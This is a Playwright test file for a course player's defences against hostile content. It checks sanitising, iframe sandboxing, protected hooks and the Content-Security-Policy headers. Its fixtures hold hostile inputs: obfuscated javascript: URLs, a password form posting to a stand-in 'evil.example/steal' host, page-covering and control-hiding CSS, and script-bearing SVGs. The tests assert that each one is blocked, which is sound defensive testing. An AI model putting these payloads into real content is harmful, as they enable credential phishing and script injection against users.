// Hostile content in a real browser: script addresses, forms and page-covering styles in the texts,
// a page script replacing the hooks, a slide whose screen throws, and the policy the server sends.
import type { Page } from '@playwright/test';
import { unlinkSync, writeFileSync } from 'node:fs';
import { join, resolve } from 'node:path';
import {
  DEMO,
  currentFrame,
  expect,
  expectPosition,
  jumpTo,
  openCourse,
  readContent,
  serveContent,
  test,
} from './helpers';

declare global {
  interface Window {
    __ran?: number;
    __control?: number;
  }
}

const ANIMATION: [number, number] = [4, 0];

/** Opens the web deployment on the development course, changed by `edit` first. */
async function openEdited(page: Page, edit: (content: ReturnType<typeof readContent>) => void) {
  const content = readContent(DEMO);
  edit(content);
  await serveContent(page, content);
  await page.setViewportSize({ width: 1280, height: 800 });
  await openCourse(page, 'web');
}

test.describe('with the page policy bypassed', () => {
  test.use({ bypassCSP: true });

  for (const address of [
    'javascript:void(parent.__ran=1)',
    ' JaVaScRiPt:void(parent.__ran=2)',
    'java\tscript:void(parent.__ran=3)',
  ]) {
    test(`an animation address ${JSON.stringify(address)} runs nothing`, async ({ page }) => {
      const logs: string[] = [];
      page.on('console', (m) => logs.push(m.text()));
      await openEdited(page, (content) => {
        content.sections[ANIMATION[0]]!.slides[ANIMATION[1]]!.animationUrl = address;
      });
      // The control: with the policy bypassed, a script address in a frame does run.
      await page.evaluate(() => {
        const probe = document.createElement('iframe');
        probe.src = 'javascript:void(parent.__control=1)';
        document.body.append(probe);
      });
      await expect.poll(() => page.evaluate(() => window.__control)).toBe(1);

      await jumpTo(page, ...ANIMATION);
      await page.waitForTimeout(500);
      expect(await page.evaluate(() => window.__ran)).toBeUndefined();
      const src = await currentFrame(page).locator('iframe.animation-frame').getAttribute('src');
      expect(src ?? '').not.toMatch(/script/i);
      expect(logs.filter((line) => line.includes('content address refused'))).toHaveLength(1);
    });
  }
});

test('the animation frame is sandboxed and its document still drives the course', async ({ page }) => {
  await openEdited(page, () => {});
  await jumpTo(page, ...ANIMATION);
  const frame = currentFrame(page).locator('iframe.animation-frame');
  await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin');
  // The document ends its animation through the shared flag, which opens the way forward.
  await expect
    .poll(() => page.evaluate(() => window.veltraPlayer!.state.currentSlide?.isContentViewed), {
      timeout: 15_000,
    })
    .toBe(true);
});

test('a form in a sanitised text renders no form control', async ({ page }) => {
  const FORM =
    '<form action="https://evil.example/steal" method="post"><label>Senha <input type="password" name="p"></label>' +
    '<select name="s"><option>a</option></select><textarea name="t">x</textarea><button>Enviar</button>' +
    '<input type="submit" value="Ir"></form><p class="after">depois</p>';
  await openEdited(page, (content) => {
    content.sections[0]!.slides[0]!.body = FORM;
  });
  const body = currentFrame(page).locator('.text-body');
  await expect(body.locator('p.after')).toHaveText('depois');
  await expect(body.locator('form, input, textarea, select, button, label')).toHaveCount(0);
  await expect(body).toContainText('Senha');
});

test('a full-screen fixed style is dropped: the sanitised mode keeps the other styles, the trusted mode none', async ({
  page,
}) => {
  const COVER = 'position: fixed; inset: 0; z-index: 2147483647; background-color: rgb(255, 0, 0)';
  await openEdited(page, (content) => {
    const slide = content.sections[0]!.slides[0]!;
    slide.title = `Termos <font class="cover" style="${COVER}">capa</font>`;
    slide.body = `<p class="cover" style="${COVER}">capa</p><p style="POSITION:absolute;top:0">b</p>`;
  });
  const frame = currentFrame(page);
  const title = frame.locator('.title-text .cover');
  const body = frame.locator('.text-body p.cover');
  for (const cover of [title, body]) {
    await expect(cover).toHaveCSS('position', 'static');
    await expect(cover).toHaveCSS('z-index', 'auto');
  }
  await expect(body).toHaveCSS('background-color', 'rgb(255, 0, 0)');
  await expect(title).not.toHaveAttribute('style');
  await expect(frame.locator('.text-body p').nth(1)).toHaveCSS('position', 'static');
  // The course's own controls are still the ones under the pointer.
  await frame.getByRole('button', { name: 'Continuar' }).click();
  await expectPosition(page, 0, 1);
});

test('a page script cannot replace the hooks embedded documents call', async ({ page }) => {
  await openEdited(page, () => {});
  // The audio hook comes with the animation screen, built after the first paint: the attempts
  // are made once every hook is in place.
  await page.waitForFunction(() => typeof window.playAudio === 'function');
  const outcome = await page.evaluate(() => {
    const veltra = window.veltra!;
    const hooks = { moveNext: veltra.moveNext, movePrevious: veltra.movePrevious, flags: veltra.flags };
    const audio = window.playAudio;
    const stolen = () => {
      (window as unknown as { __ran: number }).__ran = 1;
    };
    const attempts = [
      () => Object.assign(veltra, { moveNext: stolen }),
      () => Object.defineProperty(veltra, 'moveNext', { value: stolen }),
      () => Object.defineProperty(veltra, 'movePrevious', { get: () => stolen }),
      () => Object.assign(veltra, { flags: { currentAnimationEnded: true } }),
      () => Object.assign(window, { veltra: { moveNext: stolen } }),
      () => Object.defineProperty(window, 'veltra', { value: { moveNext: stolen } }),
      () => Object.assign(window, { playAudio: stolen }),
    ];
    const refused = attempts.map((attempt) => {
      try {
        attempt();
        return false;
      } catch {
        return true;
      }
    });
    return {
      refused,
      kept:
        window.veltra === veltra &&
        veltra.moveNext === hooks.moveNext &&
        veltra.movePrevious === hooks.movePrevious &&
        veltra.flags === hooks.flags &&
        window.playAudio === audio,
    };
  });
  expect(outcome).toEqual({ refused: [true, true, true, true, true, true, true], kept: true });
  // The hook still does its job.
  await page.evaluate(() => window.veltra!.moveNext!());
  await expectPosition(page, 0, 1);
  expect(await page.evaluate(() => window.__ran)).toBeUndefined();
});

test.describe('a slide whose screen throws', () => {
  const TABBED: [number, number] = [2, 1];
  const GALLERY: [number, number] = [3, 0];
  const viewed = (page: Page, at: [number, number]) =>
    page.evaluate(([s, i]) => window.veltraPlayer!.state.sections![s]!.slides[i]!.isContentViewed, at);
  // The content is checked at start and read-only after it, so a script can break a screen only
  // through a mark: a tab index that cannot be read as one breaks the tabbed screen's render.
  const breakTabIndex = (page: Page) =>
    page.evaluate(([s, i]) => {
      const p = window.veltraPlayer!;
      const slide = p.state.sections![s]!.slides[i]! as Parameters<typeof p.setActiveTab>[0];
      const unreadable = {
        toString() {
          throw new TypeError('unreadable tab index');
        },
      };
      p.progressStore.setActiveTab(slide, unreadable as unknown as number);
    }, TABBED);

  test('a mark of the wrong type: the slide shows its notice, is logged once, and the learner moves on', async ({
    page,
  }) => {
    const logs: string[] = [];
    page.on('console', (m) => logs.push(m.text()));
    await openEdited(page, () => {});
    await breakTabIndex(page);
    await jumpTo(page, ...TABBED);
    const frame = currentFrame(page);
    await expect(frame.locator('.slide-failed-notice')).toHaveText(
      'Não foi possível mostrar este conteúdo. Você pode seguir para o próximo slide.',
    );
    await expect(frame.locator('.tab-text')).toHaveCount(0);
    // The slide counts as viewed: the gate holds nobody here.
    expect(await viewed(page, TABBED)).toBe(true);
    // The header, the arrows and the menu are untouched: the way forward is open.
    await page.locator('.arrow-right').click();
    await expectPosition(page, ...GALLERY);
    await page.locator('.arrow-left').click();
    await expectPosition(page, ...TABBED);
    expect(logs.filter((line) => line.includes('slide screen "tabbed" failed'))).toHaveLength(1);
  });

  test('a mark broken while the course runs: only that slide changes', async ({ page }) => {
    await openEdited(page, () => {});
    await jumpTo(page, ...TABBED);
    await expect(currentFrame(page).locator('.tab-text')).toHaveCount(1);
    await breakTabIndex(page);
    await expect(currentFrame(page).locator('.slide-failed-notice')).toBeVisible();
    expect(await viewed(page, TABBED)).toBe(true);
    await page.keyboard.press('ArrowRight');
    await expectPosition(page, ...GALLERY);
    await expect(currentFrame(page).locator('.slide-failed-notice')).toHaveCount(0);
    await expect(currentFrame(page).locator('.screen-slide_imageGallery')).toBeVisible();
  });
});

test('the server sends the page policy as a header, with the form, base and object rules', async ({
  request,
}) => {
  for (const path of ['/web/index.html', '/phone/index.html']) {
    const response = await request.get(path);
    const header = response.headers()['content-security-policy'] ?? '';
    const meta = /http-equiv="Content-Security-Policy"\s+content="([^"]*)"/.exec(await response.text())?.[1];
    expect(header).toBe(meta?.replace(/\s+/g, ' ').trim());
    for (const rule of ["form-action 'none'", "base-uri 'none'", "object-src 'none'", "script-src 'self'"]) {
      expect(header).toContain(rule);
    }
  }
  const lms = await request.get('/lms/lms.html');
  expect(lms.headers()['content-security-policy']).toBeUndefined();
});

test('a style sheet or a linked one in a sanitised text restyles nothing', async ({ page }) => {
  const HIDE = 'button, .veltra-shell { display: none !important }';
  await openEdited(page, (content) => {
    content.sections[0]!.slides[0]!.body =
      `<p>antes</p><style>${HIDE}</style><link rel="stylesheet" href="data:text/css,${encodeURIComponent(HIDE)}">` +
      `<svg><style>${HIDE}</style></svg><p class="after">depois</p>`;
  });
  const body = currentFrame(page).locator('.text-body');
  await expect(body.locator('p.after')).toHaveText('depois');
  await expect(body.locator('style, link')).toHaveCount(0);
  await expect(page.locator('.shell-header')).toBeVisible();
  await page.getByRole('button', { name: 'Continuar' }).click();
  await expectPosition(page, 0, 1);
});

test('an image-map area and an SVG link with a target open a page without a handle on the course', async ({
  page,
}) => {
  await openEdited(page, (content) => {
    content.sections[0]!.slides[0]!.body =
      '<p><img src="assets/img/logo.png" usemap="#m" alt="mapa" width="120" height="32">' +
      '<map name="m"><area shape="rect" coords="0,0,120,32" href="/lms/lms.css" alt="área" target="_blank"></map></p>' +
      '<svg width="200" height="40"><A href="/lms/lms.css" TARGET="_blank"><text x="0" y="20">svg</text></A></svg>' +
      '<svg width="200" height="40"><a xlink:href="/lms/profiles.js" target="outra"><text x="0" y="20">xlink</text></a></svg>';
  });
  const body = currentFrame(page).locator('.text-body');
  const rels = await body
    .locator('area, svg a')
    .evaluateAll((all) => all.map((el) => [el.localName, el.getAttribute('rel')]));
  expect(rels).toEqual([
    ['area', 'noopener noreferrer'],
    ['a', 'noopener noreferrer'],
    ['a', 'noopener noreferrer'],
  ]);
  for (const opener of [body.locator('img[usemap]'), body.getByText('svg', { exact: true })]) {
    const [popup] = await Promise.all([page.waitForEvent('popup'), opener.click()]);
    await popup.waitForLoadState();
    expect(await popup.evaluate(() => window.opener)).toBeNull();
    await popup.close();
  }
});

test('an SVG or any document but an HTML file of the content folder is not embedded', async ({ page }) => {
  const logs: string[] = [];
  page.on('console', (m) => logs.push(m.text()));
  await page.route('**/assets/hostile/**', (route) =>
    route.fulfill({
      status: 200,
      contentType: 'image/svg+xml',
      body: '<svg xmlns="http://www.w3.org/2000/svg"><script>parent.__ran = 1</script></svg>',
    }),
  );
  await openEdited(page, (content) => {
    content.sections[ANIMATION[0]]!.slides[ANIMATION[1]]!.animationUrl = 'assets/hostile/scene.svg';
    content.sections[ANIMATION[0]]!.slides.push({
      ...content.sections[ANIMATION[0]]!.slides[ANIMATION[1]]!,
      animationUrl: 'assets/hostile/scene.svg#.html',
    });
  });
  await jumpTo(page, ...ANIMATION);
  await page.waitForTimeout(500);
  expect(await page.evaluate(() => window.__ran)).toBeUndefined();
  await expect(currentFrame(page).locator('iframe.animation-frame[src]')).toHaveCount(0);
  expect(logs.filter((line) => /content address refused at .*animationUrl/.test(line))).toHaveLength(2);
});

test('every file of a deployment comes with the page policy, an SVG one too', async ({
  browser,
  baseURL,
  request,
}) => {
  // A picture in the test build to open as a document of its own (the build ships none).
  const dir = join(`${process.env.VELTRA_DIST ?? resolve('dist')}-e2e`, 'web', 'assets');
  const name = `probe-${process.pid}-${Date.now()}.svg`;
  writeFileSync(
    join(dir, name),
    '<svg xmlns="http://www.w3.org/2000/svg"><script>document.documentElement.setAttribute("data-ran", "1")</script></svg>',
  );
  try {
    // Each deployment's page has its own start script, so each has its own policy.
    const policyOf = async (deployment: string) => {
      const page = await (await request.get(`/${deployment}/index.html`)).text();
      const policy = /http-equiv="Content-Security-Policy"\s+content="([^"]*)"/.exec(page)?.[1];
      return policy?.replace(/\s+/g, ' ').trim();
    };
    const expected = { web: await policyOf('web'), phone: await policyOf('phone') };
    expect(expected.web).toContain("script-src 'self'");
    expect(expected.phone).toContain("script-src 'self'");
    for (const [path, deployment] of [
      [`/web/assets/${name}`, 'web'],
      ['/web/settings.json', 'web'],
      ['/web-scorm2004/settings.json', 'web'],
      ['/phone/assets/data/data.json', 'phone'],
      ['/web/assets/img/logo.png', 'web'],
    ] as const) {
      const response = await request.get(path);
      expect(response.status(), path).toBe(200);
      expect(response.headers()['content-security-policy'], path).toBe(expected[deployment]);
    }
    // The embedded sample keeps the stricter policy it declares.
    const sample = await request.get('/web/assets/embedded/sample/index.html');
    expect(sample.headers()['content-security-policy']).toContain("style-src 'self'");
    // Opened on its own, the SVG's script does not run (a page of its own, as the refusal is
    // reported on the console).
    const probe = await browser.newPage();
    await probe.goto(`${baseURL}/web/assets/${name}`);
    expect(await probe.evaluate(() => document.documentElement.getAttribute('data-ran'))).toBeNull();
    await probe.close();
  } finally {
    unlinkSync(join(dir, name));
  }
});
